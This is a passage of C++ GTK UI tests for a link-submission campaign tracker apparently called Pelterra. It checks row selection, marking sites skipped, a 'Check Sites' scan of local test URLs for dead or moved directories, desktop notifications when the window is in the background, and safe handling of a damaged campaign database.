  EXPECT_EQ(Rows().Selected(), kFirstLink) << "picking selects nothing";
  ASSERT_TRUE(test_support::PressRealKeys("ctrl+Up ctrl+space"));
  ASSERT_TRUE(RunUntil([&] { return Rows().picked().Positions().size() == 2; }));
  EXPECT_EQ(Rows().picked().Positions(), (std::vector<int>{kFirstLink, kFirstLink + 2}));

  ASSERT_TRUE(test_support::PressRealKeys("shift+F10"));
  Gtk::Menu& menu = window().campaign_controls().menu();
  ASSERT_TRUE(RunUntil([&] { return menu.get_visible(); }));
  for (Gtk::Widget* child : menu.get_children()) {
    if (child->get_name() == "mark-skipped") {
      gtk_menu_shell_activate_item(GTK_MENU_SHELL(menu.gobj()), child->gobj(), TRUE);
    }
  }
  ASSERT_TRUE(RunUntil([&] { return !menu.get_visible(); }));
  EXPECT_EQ(StateOf(kFirstLink), SiteState::kSkipped);
  EXPECT_NE(StateOf(kFirstLink + 1), SiteState::kSkipped);
  EXPECT_EQ(StateOf(kFirstLink + 2), SiteState::kSkipped);

  ASSERT_TRUE(test_support::PressRealKeys("Down"));
  ASSERT_TRUE(RunUntil([&] { return Rows().Selected() == kFirstLink + 1; }));
  EXPECT_TRUE(Rows().picked().Empty()) << "a plain arrow unpicks";
  ASSERT_TRUE(test_support::TypeText("affiliatesc"));
  EXPECT_TRUE(RunUntil([&] { return Rows().Selected() == 3; })) << Rows().Selected().value_or(-1);
  EXPECT_EQ(Rows().RowText(3), "affiliatescout");

  ClickInList(kFirstLink + 2, 0, GDK_BUTTON_SECONDARY);
  ASSERT_TRUE(RunUntil([&] { return menu.get_visible(); }));
  EXPECT_EQ(Rows().menu_target(), kFirstLink + 2) << "the row that the menu acts on is shown";
  menu.popdown();
  ASSERT_TRUE(RunUntil([&] { return !Rows().menu_target().has_value(); }));
}

TEST_F(CampaignXvfbTest, CheckSitesFindsWhichDirectoriesAreDeadAndMarksThemInTheList) {
  const std::string links = Local("/fine") + "\r\n" + Local("/gone") + "\r\n" +
                            Local("/broken") + "\r\n" + Local("/moved") + "\r\n" + Refused() +
                            "\r\n" + Local("/fine") + "\r\n";
  StartUp(links);
  window().campaign_controls().CheckSites();
  // While it runs, a progress bar named for it shows how far it has come.
  EXPECT_EQ(window().notices().Progress("check"), 0.0);
  EXPECT_NE(test_support::FindByAccessibleName(window().notices(), "Progress of Check Sites"),
            nullptr);
  ASSERT_TRUE(RunUntil([&] { return !window().campaign_controls().checking(); }));
  EXPECT_EQ(Notice(), "Check Sites checked 5 sites: 2 dead, 1 moved, 1 with server errors. Your "
                      "campaign so far: 0 of 16 submitted, 0 skipped, 2 dead.");
  EXPECT_EQ(Description(kFirstLink), "Not visited");
  EXPECT_EQ(Description(kFirstLink + 1), "Not visited, Gone (404)");
  EXPECT_EQ(Description(kFirstLink + 2), "Not visited, Server error (500)");
  EXPECT_EQ(Description(kFirstLink + 3), "Not visited, Moved to localhost");
  EXPECT_EQ(Description(kFirstLink + 4), "Not visited, Unreachable (connection refused)");
  EXPECT_EQ(window().campaign_tracker().Totals(), "0 of 16 submitted, 0 skipped, 2 dead");
  EXPECT_EQ(window().campaign_tracker().RowSymbol(kFirstLink + 1), "\u2716");
  ClickInList(kFirstLink);
  ChooseFromMenu(kFirstLink, "next-not-done");
  EXPECT_EQ(Rows().Selected(), kFirstLink + 2) << "dead entries are passed over";
  EXPECT_EQ(ReadFile("addedlinks.txt"), links) << "nothing is removed from any file";
}

// A check of hundreds of sites takes minutes: when it ends while the window is not in front, the
// desktop tells it, with the totals; choosing the notification brings the window forward, and
// coming back to the window takes the notification away. When the window is in front, its notice
// alone tells it.
TEST_F(CampaignXvfbTest, TheEndOfCheckSitesIsToldByTheDesktopWhenTheWindowIsAway) {
  test_support::NotificationServer desktop;
  auto application = Glib::wrap(gtk_application_new("org.example.PelterraTest.Notices",
                                                    G_APPLICATION_NON_UNIQUE));
  ASSERT_TRUE(application->register_application());
  StartUp(Local("/fine") + "\r\n" + Local("/gone") + "\r\n");
  application->add_window(window());
  // The pointer away from the window, which would give it the keyboard on a desktop without a
  // window manager.
  ASSERT_TRUE(test_support::MovePointer(window(), window().get_allocated_width() + 50,
                                        window().get_allocated_height() + 50));
  ASSERT_TRUE(RunUntil([&] { return !window().is_active(); }));

  window().campaign_controls().CheckSites();
  ASSERT_TRUE(RunUntil([&] { return !window().campaign_controls().checking(); }));
  ASSERT_TRUE(RunUntil([&] { return !desktop.received().empty(); }));
  const auto& told = desktop.received().front();
  EXPECT_EQ(told.summary, "Check Sites");
  EXPECT_EQ(told.body, Notice());
  EXPECT_NE(told.body.find("1 dead"), std::string::npos) << told.body;
  EXPECT_NE(std::find(told.actions.begin(), told.actions.end(), "default"), told.actions.end());

  desktop.Choose(1, "default");
  ASSERT_TRUE(RunUntil([&] { return window().is_active(); }));

  // Another window in front: the end is told again, and taken away once the user is back.
  Gtk::Window elsewhere;
  elsewhere.show();
  elsewhere.present();
  ASSERT_TRUE(RunUntil([&] { return !window().is_active(); }));
  window().campaign_controls().CheckSites();
  ASSERT_TRUE(RunUntil([&] { return desktop.received().size() == 2; }));
  window().present();
  ASSERT_TRUE(RunUntil([&] { return window().is_active(); }));
  EXPECT_TRUE(RunUntil([&] { return desktop.received().back().closed; }));

  // In front: the notice alone.
  window().campaign_controls().CheckSites();
  ASSERT_TRUE(RunUntil([&] { return !window().campaign_controls().checking(); }));
  test_support::RunFor(std::chrono::milliseconds(500));
  EXPECT_EQ(desktop.received().size(), 2u);
  application->remove_window(window());
}

// A record that is no database is moved aside, never deleted, and the user told where it went.
TEST_F(CampaignXvfbTest, ADamagedRecordIsMovedAsideAndTheUserTold) {
  WriteFile("campaign.sqlite", "this is no database, but the user's bytes");
  StartUp(Local("/fine") + "\r\n");
  ASSERT_TRUE(Notice().has_value());
  EXPECT_NE(Notice()->find("was moved aside as " + (program_folder() / "campaign.sqlite").string() +
                           ".unreadable-"),
            std::string::npos)
      << *Notice();
  int moved_aside = 0;
  for (const auto& entry : fs::directory_iterator(program_folder())) {
    if (entry.path().filename().string().starts_with("campaign.sqlite.unreadable-")) {
      ++moved_aside;
      std::ifstream in(entry.path());
      std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
      EXPECT_EQ(bytes, "this is no database, but the user's bytes");
    }
  }
  EXPECT_EQ(moved_aside, 1);
  ChooseFromMenu(kFirstLink, "mark-submitted");
  EXPECT_EQ(StateOf(kFirstLink), SiteState::kSubmitted) << "a fresh record is begun";
}

}  // namespace
}  // namespace pelterra::app
